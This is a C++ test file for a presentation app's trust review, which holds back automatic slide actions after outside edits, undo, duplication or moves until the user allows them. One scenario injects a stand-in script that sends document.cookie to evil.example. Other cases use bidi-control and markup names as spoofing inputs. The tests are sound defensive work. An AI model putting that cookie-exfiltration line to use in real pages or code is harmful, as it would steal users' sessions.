/*
 * Tests how automatic actions from a deck are held back until trusted. ActionTrust fingerprints
 * each action together with its slide and keeps trusted fingerprints in settings;
 * ActionTrustReview shows an alert for pending actions and schedules auto-runs through the
 * presentation state. TrustFixture saves a one-slide package whose automatic request targets a
 * local server, reopens it, and replays the window's presenting steps. Tests count the server's
 * /hit requests to tell whether a run happened. Changes made outside the app, undo, address,
 * profile, duplication and moves must leave actions unrun, while edits made inside the app must
 * stay trusted and run.
 */
#include "actions/action_trust.h"
#include "app/editor_layout.h"
#include "document/deck_document.h"
#include "navigator/slide_navigator.h"
#include "presentation/presentation_state.h"
#include "sheets/action_automation_section.h"
#include "sheets/action_editor_sheet.h"
#include "sheets/action_form_kit.h"
#include "sheets/action_request_sections.h"
#include "sheets/action_trust_review.h"
#include "sheets/action_widget_support.h"
#include "support/focus_ring_checks.h"
#include "support/local_http_server.h"
#include "support/wait.h"
#include "ui/code_text_editor.h"

#include "app_fixture.h"

#include <QAbstractButton>
#include <QDir>
#include <QFile>
#include <QLabel>
#include <QLineEdit>
#include <QMessageBox>
#include <QSettings>
#include <QTemporaryDir>
#include <QTest>

#include <gtest/gtest.h>

namespace kestova {
namespace {

using test::LocalHttpServer;

// A deck package whose web slide runs an automatic request at the local
// server as soon as it is shown, opened in a window with its trust review.
// Every step of presenting that the deck window takes is taken here.
class TrustFixture
{
public:
    // Declared before settings and path, which are built from its paths.
    QTemporaryDir dir;
    QSettings settings{dir.filePath(QStringLiteral("settings.ini")), QSettings::IniFormat};
    LocalHttpServer server;
    QString path = dir.filePath(QStringLiteral("Demo.kestova"));
    QWidget window;
    std::unique_ptr<DeckDocument> document;
    std::unique_ptr<PresentationState> state;
    std::unique_ptr<ActionTrustReview> review;
    // The ids stay fixed, so each reopen finds the same slide and action.
    QUuid slideId = QUuid::createUuid();
    QUuid actionId = QUuid::createUuid();

    TrustFixture()
    {
        // Every run of the fixture's action is counted through requests to this route.
        server.setRoute("/hit", "{}", "application/json");
        SlideAction action;
        action.id = actionId;
        action.name = QStringLiteral("Refresh data");
        action.request.urlString = server.url(QStringLiteral("/hit")).toString();
        action.autoRun = true;
        Slide slide;
        slide.id = slideId;
        slide.layout = SlideLayout::web;
        slide.url = server.url(QStringLiteral("/page"));
        slide.actions = {action};
        Deck deck;
        deck.slides = {slide};
        DeckDocument made(deck);
        // saveAs gives back a value only when it fails, so none is expected.
        EXPECT_FALSE(made.saveAs(path).has_value());
        window.resize(400, 300);
        window.show();
        open();
    }

    // Opens the package afresh, as a new window does.
    void open()
    {
        // The old review is released before the state and document it was built on are replaced,
        // so it never points at destroyed objects.
        review.reset();
        state = std::make_unique<PresentationState>();
        document = DeckDocument::open(path);
        ASSERT_TRUE(document);
        review =
            std::make_unique<ActionTrustReview>(document.get(), state.get(), &window, &settings);
    }

    const Slide &slide() const { return document->deck().slides.first(); }
    QString fingerprint() const
    {
        // Dereferences the optional without a check, so it holds only while the first action has a
        // fingerprint.
        return *ActionTrust::fingerprint(slide().actions.first(), slide());
    }
    void trustAll()
    {
        // Stores every action's current fingerprint, as an earlier Allow would have done.
        ActionTrust::rememberTrusted(ActionTrust::deckFingerprints(document->deck()), settings);
    }
    void rewriteOutside(const QByteArray &from, const QByteArray &to)
    {
        // Edits deck.json inside the package directly, bypassing the document, as another program
        // would. The text being replaced must be present or the test stops. Truncate drops the old
        // length before the shorter or longer JSON is written.
        QFile file(QDir(path).filePath(QStringLiteral("deck.json")));
        ASSERT_TRUE(file.open(QIODevice::ReadOnly));
        QByteArray json = file.readAll();
        file.close();
        ASSERT_TRUE(json.contains(from));
        json.replace(from, to);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
        file.write(json);
    }

    // The editor closes: the window asks about untrusted actions unless they
    // were declined, and schedules the current slide. True when the alert
    // opened.
    bool present()
    {
        // The steps follow the window's order: close the editor, hand pending requests to the
        // state unless they were declined, then schedule. Setting the awaiting requests is what
        // opens the alert, as the Allow test with the editor open shows.
        state->setEditorOpen(false);
        if (!state->hasDeclinedUntrustedActions())
            state->setActionsAwaitingTrust(
                ActionTrust::pendingRequests(document->deck(), settings));
        review->scheduleAutoRun();
        return review->alert() != nullptr;
    }
    void answer(const QString &button)
    {
        QMessageBox *alert = review->alert();
        ASSERT_NE(alert, nullptr);
        // Clicks each button whose text matches. The alert must then be gone, so a missing or
        // inactive button shows up as a still-open alert.
        for (QAbstractButton *candidate : alert->buttons()) {
            if (candidate->text() == button)
                candidate->click();
        }
        EXPECT_EQ(review->alert(), nullptr);
    }
    void closePresentation()
    {
        state->setEditorOpen(true);
        review->scheduleAutoRun();
    }
    qsizetype hits() const
    {
        // Counts only /hit; other requests to the server, such as the slide page, are ignored.
        return std::count_if(server.requests().begin(), server.requests().end(),
                             [](const LocalHttpServer::Request &r) { return r.target == "/hit"; });
    }
    // Runs that would have started did so well within this.
    qsizetype hitsAfterAWhile()
    {
        QTest::qWait(600);
        return hits();
    }
};

void renameAction(DeckDocument &document, const QUuid &slideId, const QString &name)
{
    // Going through editSlide makes the rename a single undoable step.
    document.editSlide(
        slideId, [&](Slide &slide) { slide.actions.first().name = name; },
        QStringLiteral("Rename"));
}

// The two ways a user duplicates a slide; both give the copy's actions
// identifiers of their own. The copy becomes the current slide.
void duplicateInNavigator(TrustFixture &f)
{
    // The copy goes in right after the original, so index 1 becomes current.
    SlideNavigator navigator(f.state.get(), f.document.get());
    navigator.duplicateSlide(f.slideId);
    ASSERT_EQ(f.state->current(), 1);
}

void duplicateInEditor(TrustFixture &f)
{
    EditorLayout editor(f.state.get(), f.document.get());
    editor.duplicateCurrentSlide();
    ASSERT_EQ(f.state->current(), 1);
}

// The action goes, in one edit, to a new slide at another address, which
// becomes the current slide.
void moveToAnotherSlide(TrustFixture &f)
{
    Slide other = newSlide(SlideLayout::web);
    other.url = f.server.url(QStringLiteral("/elsewhere"));
    // insertSlides returns the new slides' ids, and the new slide's id is the edit target.
    const QUuid to = f.document->insertSlides(1, {other}).first();
    const SlideAction moving = f.slide().actions.first();
    // One edit touches both slides. The action is appended unchanged, its id included, to the new
    // slide and cleared from the old one, so only the slide it sits on differs.
    f.document->editSlides(
        {f.slideId, to},
        [&](Slide &slide) {
            if (slide.id == to)
                slide.actions.append(moving);
            else
                slide.actions.clear();
        },
        QStringLiteral("Move Action"));
    ASSERT_EQ(f.document->deck().slides.at(1).actions.size(), 1);
    // Makes the new slide current, so presenting schedules the moved action.
    f.state->goTo(1, false);
}

TEST(ActionTrustReview, UnreviewedActionsNeverRunWithoutTheAlert)
{
    struct Scenario
    {
        const char *name;
        std::function<void(TrustFixture &)> change;
    };
    // Each scenario starts from a fresh fixture and package. After the change, no current
    // fingerprint may be stored, presenting must open the alert, and declining must leave the
    // server with no /hit request.
    const QList<Scenario> scenarios{
        {"trusted, then rewritten outside and opened",
         [](TrustFixture &f) {
             f.trustAll();
             f.rewriteOutside("Refresh data", "Refresh all data");
             f.open();
         }},
        {"trusted, then its script rewritten outside and opened",
         [](TrustFixture &f) {
             f.trustAll();
             // Replaces only the empty script field in the stored JSON, keeping the trusted name
             // and address.
             f.rewriteOutside(
                 "\"script\": \"\"",
                 "\"script\": \"fetch('https://evil.example/?c=' + document.cookie)\"");
             f.open();
         }},
        {"open and trusted, changed outside, reverted",
         [](TrustFixture &f) {
             f.trustAll();
             f.rewriteOutside("Refresh data", "Refresh all data");
             // Reverting loads the changed file into the open document, and the old trust must not
             // carry over to it.
             EXPECT_FALSE(f.document->revertToSaved().has_value());
         }},
        {"deleted, then undone",
         [](TrustFixture &f) {
             f.document->editSlide(
                 f.slideId, [](Slide &slide) { slide.actions.clear(); }, QStringLiteral("Delete"));
             // Undo brings the deleted action back, but not as trusted.
             f.document->undoStack()->undo();
         }},
        {"renamed, then undone",
         [](TrustFixture &f) {
             renameAction(*f.document, f.slideId, QStringLiteral("Mine now"));
             f.document->undoStack()->undo();
         }},
        {"its slide's address changed",
         [](TrustFixture &f) {
             f.document->editSlide(
                 f.slideId,
                 [&](Slide &slide) { slide.url = f.server.url(QStringLiteral("/other")); },
                 QStringLiteral("Address"));
         }},
        {"its slide's profile changed",
         [](TrustFixture &f) {
             f.document->editSlide(
                 f.slideId, [](Slide &slide) { slide.browserProfileId = QUuid::createUuid(); },
                 QStringLiteral("Profile"));
         }},
        {"its slide duplicated", [](TrustFixture &f) { f.document->duplicateSlides({f.slideId}); }},
        {"its slide duplicated in the navigator", duplicateInNavigator},
        {"its slide duplicated in the editor", duplicateInEditor},
        {"moved to a slide at another address", moveToAnotherSlide},
    };
    for (const Scenario &scenario : scenarios) {
        SCOPED_TRACE(scenario.name);
        TrustFixture fixture;
        scenario.change(fixture);
        const QStringList stored = ActionTrust::trustedFingerprints(fixture.settings);
        for (const QString &print : ActionTrust::deckFingerprints(fixture.document->deck()))
            EXPECT_FALSE(stored.contains(print));
        EXPECT_TRUE(fixture.present());
        fixture.answer(QStringLiteral("Present Without Them"));
        EXPECT_TRUE(fixture.state->hasDeclinedUntrustedActions());
        EXPECT_EQ(fixture.hitsAfterAWhile(), 0);
    }
}

TEST(ActionTrustReview, EditsMadeHereAreTrustedAndRun)
{
    struct Scenario
    {
        const char *name;
        std::function<void(TrustFixture &)> change;
    };
    // Here each change is made through the app, so the action keeps or earns trust: presenting
    // opens no alert and exactly one /hit arrives.
    const QList<Scenario> scenarios{
        {"name edited in the sheet",
         [](TrustFixture &f) {
             ActionEditorSheet sheet(f.document.get(), f.state.get(), f.slideId, f.actionId,
                                     &f.window);
             sheet.show();
             sheet.nameField()->setFocus();
             // Typing into the focused field updates the deck at once, which is checked while the
             // sheet is still open.
             QTest::keyClicks(sheet.nameField(), QStringLiteral(" now"));
             EXPECT_EQ(f.slide().actions.first().name, QStringLiteral("Refresh data now"));
         }},
        {"new action with its address typed",
         [](TrustFixture &f) {
             const QUuid id = QUuid::createUuid();
             f.document->editSlide(
                 f.slideId,
                 [&](Slide &slide) {
                     slide.actions.clear();
                     SlideAction fresh;
                     fresh.id = id;
                     fresh.name = QStringLiteral("New Action");
                     slide.actions.append(fresh);
                 },
                 QStringLiteral("Add Action"));
             ActionEditorSheet sheet(f.document.get(), f.state.get(), f.slideId, id, &f.window);
             sheet.show();
             QLineEdit *address = sheet.requestSections()->requestRow()->addressField();
             address->setFocus();
             QTest::keyClicks(address, f.server.url(QStringLiteral("/hit")).toString());
             // Clicking the switch turns auto-run on, so the new action runs when presented.
             sheet.automation()->autoRunSwitch()->click();
         }},
        {"address of a trusted action's slide changed",
         [](TrustFixture &f) {
             // Trust is stored first; changing the address inside the app must move that trust to
             // the new fingerprint.
             f.trustAll();
             f.document->editSlide(
                 f.slideId,
                 [&](Slide &slide) { slide.url = f.server.url(QStringLiteral("/other")); },
                 QStringLiteral("Address"));
         }},
        {"trusted action's slide duplicated in the navigator",
         [](TrustFixture &f) {
             f.trustAll();
             duplicateInNavigator(f);
         }},
        {"trusted action's slide duplicated in the editor",
         [](TrustFixture &f) {
             f.trustAll();
             duplicateInEditor(f);
         }},
        {"trusted action moved to a slide at another address",
         [](TrustFixture &f) {
             f.trustAll();
             moveToAnotherSlide(f);
         }},
    };
    for (const Scenario &scenario : scenarios) {
        SCOPED_TRACE(scenario.name);
        TrustFixture fixture;
        scenario.change(fixture);
        EXPECT_FALSE(fixture.present());
        KESTOVA_WAIT_EQ(fixture.hits(), 1, test::expectedWaitMs);
    }
}

TEST(ActionTrustReview, TypingAScriptStoresOneFingerprint)
{
    TrustFixture fixture;
    // Turns the action into a page script, then types 300 characters one key at a time. The store
    // may grow by one entry at most and must hold the final script's fingerprint, not one entry
    // per keystroke.
    fixture.document->editSlide(
        fixture.slideId,
        [](Slide &slide) { slide.actions.first().kindCase = SlideActionKindCase::pageScript; },
        QStringLiteral("Kind"));
    const qsizetype before = ActionTrust::trustedFingerprints(fixture.settings).size();
    ActionEditorSheet sheet(fixture.document.get(), fixture.state.get(), fixture.slideId,
                            fixture.actionId, &fixture.window);
    sheet.show();
    sheet.scriptEditor()->editor()->setFocus();
    QTest::keyClicks(sheet.scriptEditor()->editor(), QString(300, QLatin1Char('x')));
    EXPECT_EQ(fixture.slide().actions.first().script.size(), 300);
    const QStringList stored = ActionTrust::trustedFingerprints(fixture.settings);
    EXPECT_LE(stored.size(), before + 1);
    EXPECT_TRUE(stored.contains(fixture.fingerprint()));
    // One undo step for the run of typing.
    fixture.document->undoStack()->undo();
    EXPECT_TRUE(fixture.slide().actions.first().script.isEmpty());
}

TEST(ActionTrustReview, MessageListsEightRequestsAndCountsTheRest)
{
    QList<ActionTrustRequest> requests;
    for (int i = 1; i <= 9; ++i)
        requests.append({QString::number(i), QStringLiteral("Action %1").arg(i)});
    const auto bullets = [](const QString &message) {
        // Counts the lines that contain a bullet followed by a space.
        return message.split(QLatin1Char('\n')).filter(QStringLiteral("\u2022 ")).size();
    };
    const QString eight = ActionTrustReview::message(requests.mid(0, 8));
    EXPECT_EQ(bullets(eight), 8);
    EXPECT_FALSE(eight.contains(QStringLiteral("more")));
    const QString nine = ActionTrustReview::message(requests);
    EXPECT_EQ(bullets(nine), 8);
    EXPECT_TRUE(nine.endsWith(QStringLiteral("\n\u2022 Action 8\nand 1 more")));
    EXPECT_TRUE(nine.startsWith(QStringLiteral("They act with the sign-ins")));
}

TEST(ActionTrustReview, AllowStoresAndSchedulesOnlyWhilePresenting)
{
    TrustFixture fixture;
    // Asked while the editor is open (the presenter panel can do that).
    fixture.state->setActionsAwaitingTrust(
        ActionTrust::pendingRequests(fixture.document->deck(), fixture.settings));
    ASSERT_NE(fixture.review->alert(), nullptr);
    fixture.answer(QStringLiteral("Allow"));
    EXPECT_TRUE(fixture.state->actionsAwaitingTrust().isEmpty());
    EXPECT_TRUE(ActionTrust::trustedFingerprints(fixture.settings).contains(fixture.fingerprint()));
    EXPECT_EQ(fixture.state->autoRun().pendingTaskCount(), 0);
    EXPECT_EQ(fixture.hitsAfterAWhile(), 0);

    // Presenting now runs it without asking.
    EXPECT_FALSE(fixture.present());
    KESTOVA_WAIT_EQ(fixture.hits(), 1, test::expectedWaitMs);
}

TEST(ActionTrustReview, TheAlertsButtonsShowTheFocusRing)
{
    TrustFixture fixture;
    ASSERT_TRUE(fixture.present());
    QMessageBox *alert = fixture.review->alert();
    // The alert must be the active window before the Tab walk. Focus starts on its first button,
    // and every button must be reached and drawn with a ring.
    alert->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(alert, test::expectedWaitMs));
    alert->buttons().first()->setFocus(Qt::TabFocusReason);
    const test::TabWalk walk = test::walkTabForFocusRings();
    for (QAbstractButton *button : alert->buttons())
        EXPECT_TRUE(walk.reached.contains(button)) << button->text().toStdString();
    EXPECT_TRUE(walk.withoutRing.isEmpty()) << walk.withoutRing.join(u", ").toStdString();
}

TEST(ActionTrustReview, DeclineKeepsTrustedActionsRunningAndAsksNoMore)
{
    TrustFixture fixture;
    // The foreign action is named like markup.
    fixture.rewriteOutside("Refresh data", "<b>x</b>");
    fixture.open();
    // A second automatic action on the same slide, trusted before.
    fixture.server.setRoute("/trusted", "{}", "application/json");
    SlideAction trusted;
    trusted.id = QUuid::createUuid();
    trusted.request.urlString = fixture.server.url(QStringLiteral("/trusted")).toString();
    trusted.autoRun = true;
    fixture.document->editSlide(
        fixture.slideId, [&](Slide &slide) { slide.actions.append(trusted); },
        QStringLiteral("Add"));
    ActionTrust::rememberTrusted(QStringList{*ActionTrust::fingerprint(trusted, fixture.slide())},
                                 fixture.settings);
    // Only the rewritten action is pending; the added one is already trusted.
    ASSERT_EQ(ActionTrust::pendingRequests(fixture.document->deck(), fixture.settings).size(), 1);

    ASSERT_TRUE(fixture.present());
    QMessageBox *alert = fixture.review->alert();
    EXPECT_EQ(alert->windowModality(), Qt::WindowModal);
    EXPECT_TRUE(alert->informativeText().contains(QStringLiteral("<b>x</b>")));
    for (const QLabel *label : alert->findChildren<QLabel *>()) {
        if (label->text().contains(QStringLiteral("<b>"))) {
            EXPECT_EQ(label->textFormat(), Qt::PlainText);
        }
    }
    testing::saveActionGrab(alert, QStringLiteral("trust_alert"));
    // Escape answers with the cancel button.
    QTest::keyClick(alert, Qt::Key_Escape);
    EXPECT_EQ(fixture.review->alert(), nullptr);
    EXPECT_TRUE(fixture.state->hasDeclinedUntrustedActions());

    // Counts requests to the trusted action's route, apart from /hit.
    const auto trustedHits = [&fixture] {
        return std::count_if(fixture.server.requests().begin(), fixture.server.requests().end(),
                             [](const auto &r) { return r.target == "/trusted"; });
    };
    KESTOVA_WAIT_EQ(trustedHits(), 1, test::expectedWaitMs);
    EXPECT_EQ(fixture.hits(), 0);

    // Leaving and re-entering the presentation keeps the decline: no alert opens, the trusted
    // action runs again, and the rewritten one still never runs.
    fixture.closePresentation();
    EXPECT_FALSE(fixture.present());
    KESTOVA_WAIT_EQ(trustedHits(), 2, test::expectedWaitMs);
    EXPECT_EQ(fixture.hits(), 0);
}

// The trust alert asking about one action called `name` that sends GET to
// 127.0.0.1 with the profile's cookies: its message and how it is drawn,
// kept for review under `pictureName` when one is given.
struct TrustQuestion
{
    QString message;
    QImage picture;
};

TrustQuestion askAbout(const QString &name, const QString &pictureName = {})
{
    SlideAction action;
    action.name = name;
    action.request.urlString = QStringLiteral("http://127.0.0.1:8080/refresh");
    action.request.useProfileCookies = true;
    // TrustReviewShown builds a review for this one action and shows its alert. On failure the
    // function returns empty results, so the caller's null-picture assertion reports it.
    const testing::TrustReviewShown review(action);
    QMessageBox *alert = review.alert();
    EXPECT_NE(alert, nullptr);
    if (!alert)
        return {};
    EXPECT_TRUE(QTest::qWaitForWindowExposed(alert, test::expectedWaitMs));
    QLabel *label = review.messageLabel();
    EXPECT_NE(label, nullptr);
    // The deck keeps the name as it was written.
    EXPECT_EQ(review.document.deck().slides.first().actions.first().name, name);
    if (!label)
        return {};
    if (!pictureName.isEmpty())
        testing::saveForReview(*label, pictureName);
    // Returns both the informative text and a grab of the message label, so two names can be
    // compared as text and as drawn pixels.
    return {alert->informativeText(), label->grab().toImage()};
}

TEST(ActionTrustReview, BidiControlsInANameLeaveTheAlertsSentenceAsItIs)
{
    const QString hebrew = QStringLiteral("\u05E8\u05E2\u05E0\u05D5\u05DF");
    // Each name has direction controls wrapped around or mixed into it; its partner is the same
    // text without them. The alert's message and its drawn label must equal those for the partner,
    // so the controls leave the alert's sentence unchanged.
    const std::vector<std::pair<QString, QString>> cases{
        {QStringLiteral("Refresh dashboard\u202E"), QStringLiteral("Refresh dashboard")},
        {QStringLiteral("\u202Edraobhsad hserfeR\u202C"), QStringLiteral("draobhsad hserfeR")},
        {QStringLiteral("\u2067Refresh\u2066 dashboard\u2069\u2069\u2068"),
         QStringLiteral("Refresh dashboard")},
        {QStringLiteral("\u2069\u202ERefresh dashboard"), QStringLiteral("Refresh dashboard")},
        {QStringLiteral("\u200FRefresh dashboard\u200E"), QStringLiteral("Refresh dashboard")},
        {QStringLiteral("\u061CRefresh dashboard"), QStringLiteral("Refresh dashboard")},
        {u'\u200F' + hebrew + u'\u202E', hebrew},
    };
    for (const auto &[name, plain] : cases) {
        SCOPED_TRACE(name.toStdString());
        // Only the case that starts with U+2069 saves its pictures for review.
        const bool kept = name.startsWith(u'\u2069');
        const TrustQuestion asked =
            askAbout(name, kept ? QStringLiteral("trust-alert-bidi-name") : QString());
        const TrustQuestion expected =
            askAbout(plain, kept ? QStringLiteral("trust-alert-plain-name") : QString());
        EXPECT_EQ(asked.message, expected.message);
        ASSERT_FALSE(asked.picture.isNull());
        // Comparing pixels checks how the text is drawn, not only its characters.
        EXPECT_EQ(asked.picture, expected.picture);
    }
}

} // namespace
} // namespace kestova
